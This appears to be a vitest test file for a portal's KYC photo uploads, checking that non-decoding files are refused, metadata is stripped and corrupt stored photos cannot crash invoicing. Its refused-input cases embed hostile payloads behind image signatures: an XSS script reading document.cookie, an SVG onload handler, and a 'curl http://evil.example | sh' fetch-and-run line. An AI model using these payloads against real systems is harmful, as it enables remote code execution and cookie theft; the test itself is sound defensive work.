// Photos on arrival: only what decodes as a JPEG or PNG is kept, and then re-encoded without its
// metadata; a replaced photo's file goes; a KYC body has a total limit; and an unreadable photo
// left by an old version cannot stop the server at invoice time.
import fs from 'node:fs/promises';
import path from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { makeTestServers, type TestServers } from '../helper.js';
import {
  brokenPng, call, generateInvoice, imagesFolder, jpegWithExif, kycBody, pendingOrders, plainPng, pngWithText, signIn,
  storedImages, updateKyc, userId, watchForCrashes, within, type PendingOrder,
} from './support.js';

/**
 * Drives the upload endpoint with photos built in memory and checks three things: the answer, the
 * order's database row and the listing of the images folder. One set of servers, one dealer token
 * and one list of pending orders are set up once and shared. Each test takes an unused order and
 * compares the row and folder with how it found them, so files left by earlier tests do no harm.
 * The last group takes an order on to its invoice and PDF.
 */
let servers: TestServers;
let token: string;
let dealerId: number;
let orders: PendingOrder[];
let nextOrder = 0;
/**
 * Hands out each order once, because a test may leave photos on its order. A full run takes nine:
 * four refused photos, two re-encoded, one replaced, one oversized body and one invoice. Past the
 * end of the list the index gives undefined, which becomes a clear error here.
 */
function freshOrder(): PendingOrder {
  const order = orders[nextOrder++];
  if (!order) throw new Error('The seed has no pending order left for this test');
  return order;
}

beforeAll(async () => {
  servers = await makeTestServers();
  token = await signIn(servers, 'dealer1');
  dealerId = await userId(servers, 'dealer1');
  // Orders of ORVA are left out because they need an OTP and all three photos, while most bodies
  // here carry a single photo and no OTP session.
  orders = await pendingOrders(servers, { dealer: 'D100', deliveredBy: 'dealer', orva: false, inStockOf: { kind: 'dealer', code: 'D100' } });
});
afterAll(() => servers.close());

/**
 * Reads the row anew at each call and throws when it is missing, so two absent rows can't compare
 * as equal.
 */
const orderRow = (id: number) => servers.db.selectFrom('customer_orders').selectAll().where('id', '=', id).executeTakeFirstOrThrow();

async function stillAnswers() {
  const roles = await call(servers, { path: 'Common/GetRole' });
  expect(roles.statusCode).toBe(200);
}

/**
 * These are only the opening bytes of each format. The cases below put other content behind them,
 * so a check of the first bytes alone would let them through.
 */
const jpegSignature = Buffer.from([0xff, 0xd8, 0xff, 0xe0]);
const pngSignature = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);

describe('a photo that does not decode', () => {
  it.each([
    ['a PNG whose image data is not compressed data', () => brokenPng()],
    ['a JPEG signature followed by HTML', () => Buffer.concat([jpegSignature, Buffer.from('<html><body><script>alert(document.cookie)</script></body></html>')])],
    ['a PNG signature followed by SVG', () => Buffer.concat([pngSignature, Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')])],
    ['a JPEG signature followed by a script', () => Buffer.concat([jpegSignature, Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n')])],
  ])('%s is refused and stores no file', async (_title, photo) => {
    const order = freshOrder();
    // Taken before the request, as the reference for both comparisons below. The listing comes
    // sorted, so the comparison does not depend on directory order.
    const before = { row: await orderRow(order.id), files: await storedImages(servers) };
    const response = await updateKyc(servers, token, kycBody(order.id, dealerId, { CustomerImage: photo().toString('base64') }));
    expect(response.statusCode).toBe(422);
    expect(response.json()).toEqual({ status: 'Error', message: expect.stringMatching(/JPEG or PNG/) });
    expect(await orderRow(order.id)).toEqual(before.row);
    expect(await storedImages(servers)).toEqual(before.files);
    await stillAnswers();
  });
});

describe('a photo that decodes', () => {
  const note = 'private-note-4711';

  it.each([
    ['a PNG with a text chunk', () => pngWithText(note)],
    ['a JPEG with EXIF', () => jpegWithExif(note)],
  ])('%s is stored re-encoded, without its metadata', async (_title, photo) => {
    const order = freshOrder();
    const sent = await photo();
    // Proves that the note is readable in the bytes sent; without this, its absence from the
    // stored file would prove nothing.
    expect(sent.includes(note)).toBe(true);
    const response = await updateKyc(servers, token, kycBody(order.id, dealerId, { CustomerImage: sent.toString('base64') }));
    expect(response.json()).toEqual({ status: 'OK', message: 'KYC updated' });
    // Were the column null, the path would be the folder itself and reading it would fail, so a
    // photo that was not stored can't pass.
    const name = (await orderRow(order.id)).customer_image ?? '';
    const stored = await fs.readFile(path.join(imagesFolder(servers), name));
    expect(stored.includes(note)).toBe(false);
    const metadata = await sharp(stored).metadata();
    // Either format may come out, but the size must stay the 24 by 24 pixels the builders draw.
    expect(['jpeg', 'png']).toContain(metadata.format);
    expect([metadata.width, metadata.height, metadata.exif]).toEqual([24, 24, undefined]);
  });

  it('replaced by another deletes the earlier file', async () => {
    const order = freshOrder();
    const photo = await plainPng();
    expect((await updateKyc(servers, token, kycBody(order.id, dealerId, { CustomerImage: photo, IDProof: photo }))).statusCode).toBe(200);
    const first = await orderRow(order.id);
    // The same bytes are sent again, so the different name expected below can't come from
    // different content.
    expect((await updateKyc(servers, token, kycBody(order.id, dealerId, { CustomerImage: photo }))).statusCode).toBe(200);
    const second = await orderRow(order.id);
    expect(second.customer_image).not.toBe(first.customer_image);
    const files = await storedImages(servers);
    expect(files).not.toContain(first.customer_image);
    expect(files).toContain(second.customer_image);
  });
});

describe('the KYC body', () => {
  it('over 32 MB is refused with 413 in the endpoint\'s shape, and the server goes on', async () => {
    const order = freshOrder();
    const before = { row: await orderRow(order.id), files: await storedImages(servers) };
    // Three photos each within the 10 MB a photo may have, 33.6 MB of JSON together.
    const photo = Buffer.concat([jpegSignature, Buffer.alloc(8.4 * 1024 * 1024, 7)]).toString('base64');
    const response = await updateKyc(servers, token, kycBody(order.id, dealerId, { CustomerImage: photo, BankDocument: photo, IDProof: photo }));
    expect(response.statusCode).toBe(413);
    expect(response.json()).toEqual({ status: 'Error', message: expect.any(String) });
    expect(await orderRow(order.id)).toEqual(before.row);
    expect(await storedImages(servers)).toEqual(before.files);
    await stillAnswers();
  });
});

describe('an unreadable photo stored by an old version', () => {
  /** Generates the order's invoice and fetches its PDF, checking each answer. */
  async function generateAndFetch(order: PendingOrder) {
    const generated = await within(10_000, generateInvoice(servers, token, order, 'Dealer', 'dealer1'));
    // Either the invoice stands (with a PDF without the photo) or the generation says why not.
    expect(generated.headers['content-type']).toMatch(/^application\/json/);
    const invoice = await servers.db.selectFrom('invoices').select('pdf_public_name').where('order_id', '=', order.id).executeTakeFirst();
    // With no invoice row there is no PDF to fetch, and the JSON answer above is all that is
    // required.
    if (!invoice) return;
    const address = `/Areas/Dealer/InvoiceStatement/${encodeURI(invoice.pdf_public_name)}`;
    const pdf = await within(10_000, call(servers, { server: 'portal', path: address, token }));
    // A refused PDF is accepted too, but only with an error status: a redirect or an empty success
    // fails.
    if (pdf.statusCode !== 200) {
      expect(pdf.statusCode).toBeGreaterThanOrEqual(400);
      return;
    }
    expect(pdf.rawPayload.subarray(0, 5).toString()).toBe('%PDF-');
    expect(pdf.rawPayload.includes('/Subtype /Image')).toBe(false);
  }

  it('does not stop the server when its invoice is generated and its PDF fetched', async () => {
    const order = freshOrder();
    // The upload has to be a valid photo, since a broken one would be refused. The file is then
    // overwritten under its stored name, so the order still points to it.
    const stored = await updateKyc(servers, token, kycBody(order.id, dealerId, { CustomerImage: await plainPng() }));
    expect(stored.statusCode).toBe(200);
    const name = (await orderRow(order.id)).customer_image ?? '';
    await fs.writeFile(path.join(imagesFolder(servers), name), brokenPng());
    // An old version kept nothing beside the photo: the invoice reads and decodes the photo itself.
    await servers.db.deleteFrom('stored_photos').where('photo', '=', name).execute();

    // Requests are injected into servers running in this process, so a crash on their side shows
    // up in this process's own events.
    const crashes = watchForCrashes();
    // Turning a rejection into a value lets the next line run in either case, which also takes the
    // crash listeners off again.
    const failure = await generateAndFetch(order).then(() => null, (error: unknown) => error);
    // A crash is the first thing to report; a request that hangs after it, the second.
    expect(crashes.stop()).toEqual([]);
    if (failure) throw failure;
    await stillAnswers();
  });
});
